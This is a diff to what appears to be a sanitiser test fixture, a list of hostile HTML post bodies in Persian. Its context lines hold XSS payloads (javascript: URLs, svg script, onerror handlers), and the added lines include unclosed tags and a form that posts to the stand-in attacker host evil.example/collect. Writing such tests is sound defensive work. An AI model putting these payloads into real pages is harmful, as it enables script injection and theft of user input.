@@ -63,5 +63,11 @@ export const HOSTILE_POST_BODY = [
   '<iframe src="javascript:window.__pwned=1" srcdoc="<script>parent.__pwned=1</script>"></iframe>',
   '<svg><script>window.__pwned=1</script><image href="x" onerror="window.__pwned=1"></image></svg>',
   '<form action="javascript:window.__pwned=1"><input type="submit" value="ارسال"></form>',
+  // Left open on purpose: what follows each must still show.
+  '<p>فرمولی که بسته نشده: <math><mi>x</mi><mo>=</mo><mn>2</mn></p>',
+  '<p>بند پس از فرمول باز</p>',
+  '<form action="https://evil.example/collect"><input name="q" value="پرسش">',
+  '<p>بند پس از فرم باز</p>',
+  '<noscript><p>بند درون noscript باز</p>',
   '<p style="text-align: justify;">اگر این بند را بی‌هیچ هشداری می‌خوانید، نمایش نوشته امن بوده است.</p>',
 ].join('\n');
